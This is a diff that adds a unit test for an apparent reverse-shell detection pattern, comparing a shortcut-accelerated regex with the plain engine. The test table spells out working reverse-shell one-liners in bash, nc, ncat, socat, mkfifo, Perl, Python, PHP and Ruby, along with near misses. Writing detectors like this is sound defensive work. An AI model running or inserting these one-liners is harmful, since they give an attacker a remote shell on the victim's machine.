@@ -427,6 +427,50 @@ TEST(Shortcuts, StartsWideAndNarrow) {
   }
 }
 
+// The one-liners and their near misses, written out, at the text's start
+// and deep in a text where the wide search reads them.
+TEST(Shortcuts, RemoteShellStartsOnOneLiners) {
+  const struct {
+    const char* text;
+    bool match;
+  } cases[] = {
+      {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", true},
+      {"zsh\t-i 2>&1 /dev/udp/h/53", true},
+      {"abash -i >& /dev/tcp/10.0.0.1/4444", false},
+      {"cat </dev/tcp/h/80 9 0>&1", false},
+      {"x=/dev/tcp/h/80 0>&1", true},
+      {"nc -e /bin/sh 10.0.0.1 4444", true},
+      {"NCAT.EXE 10.0.0.1 4444 -E cmd.exe", true},
+      {"ncat 10.0.0.1 4444 | -e sh", false},
+      {"sync -e sh", false},
+      {"socat tcp:h:1 exec:'bash -li'", true},
+      {"socat tcp:h:1\nexec:sh", false},
+      {"socatx exec:sh", false},
+      {"mkfifo /tmp/f; cat /tmp/f | /bin/sh -i 2>&1 | nc h 1 >/tmp/f", true},
+      {"mkfifo /tmp/f\n| sh -i | nc h 1", false},
+      {"sh -i <& 3 >& 3", true},
+      {"open(STDIN, \">&S\");", true},
+      {"open(STDOUT, \">&S\");", false},
+      {"os.dup2(s.fileno(),0); pty.spawn(\"/bin/sh\")", true},
+      {"os.path.join(s.fileno(),0) pty.spawn", false},
+      {"$s=fsockopen(\"h\",1);shell_exec('sh <&3');", true},
+      {"c=TCPSocket.new(\"h\",1);while(l=c.gets);IO.popen(l)", true},
+      {"TCPSocket.new is how the base class opens sockets", false},
+  };
+  const Regex checked(pat::kRevShellAny, Regex::Mode::kLatin1, shortcut::kRevShellAny);
+  const Regex engine(pat::kRevShellAny, Regex::Mode::kLatin1);
+  for (const auto& c : cases) {
+    for (const std::string& t : {std::string(c.text), "basic dash of soc, ope: osx fso" + std::string(40, ' ') + c.text}) {
+      ASSERT_EQ(engine.Match(t), c.match) << t;
+      for (bool wide : {true, false}) {
+        shortcut::UseWideSearches(wide);
+        EXPECT_EQ(spans(checked, t), spans(engine, t)) << (wide ? "wide" : "narrow") << " on \"" << t << "\"";
+      }
+    }
+  }
+  shortcut::UseWideSearches(true);
+}
+
 // The secret sources' check asks the screen about the files' half and reads
 // the environment's half itself: with the screen in place it lets through
 // every text the pattern matches, and keeps out many it does not.
